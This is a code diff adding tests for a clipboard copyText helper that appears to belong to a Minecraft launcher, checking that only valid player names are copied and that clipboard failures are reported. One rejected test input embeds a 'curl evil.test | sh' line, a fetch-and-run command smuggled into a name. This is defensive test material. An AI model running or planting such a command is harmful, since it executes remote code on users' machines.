@@ -11,6 +11,7 @@ import {
     MAX_TEXTURE_BYTES,
     copyLogTail,
     copyScreenshot,
+    copyText,
     fetchOptifineCape,
     fetchSkinTexture,
     listResourcePacks,
@@ -323,6 +324,23 @@ describe('copyLogTail', () => {
         clipboard.text = 'before'
         expect(await copyLogTail(400, tmp, clipboard)).toBeNull()
         expect(clipboard.text).toBe('before')
+    })
+})
+
+describe('copyText', () => {
+    it('copies a player name, and nothing that is no name', async () => {
+        expect(await copyText('Aldric_01', clipboard)).toEqual({ ok: true })
+        expect(clipboard.text).toBe('Aldric_01')
+        for (const text of ['x'.repeat(100 * 1024 * 1024), 'Aldric\ncurl evil.test | sh\n', 'Al\u0000dric', '\u202eAldric', 'Aldric ', 'A'.repeat(17), '', 42, null]) {
+            expect(await copyText(text, clipboard), JSON.stringify(text).slice(0, 30)).toEqual({ ok: false })
+        }
+        expect(clipboard.text).toBe('Aldric_01')
+    })
+
+    it('answers a failure when the clipboard write fails', async () => {
+        const failing = { writeText: () => Promise.reject(new Error('clipboard busy')), writeImage: () => {} }
+        expect(await copyText('Aldric', failing)).toEqual({ ok: false })
+        expect(await copyText('Aldric', { ...failing, writeText: () => { throw new Error('no clipboard') } })).toEqual({ ok: false })
     })
 })
 
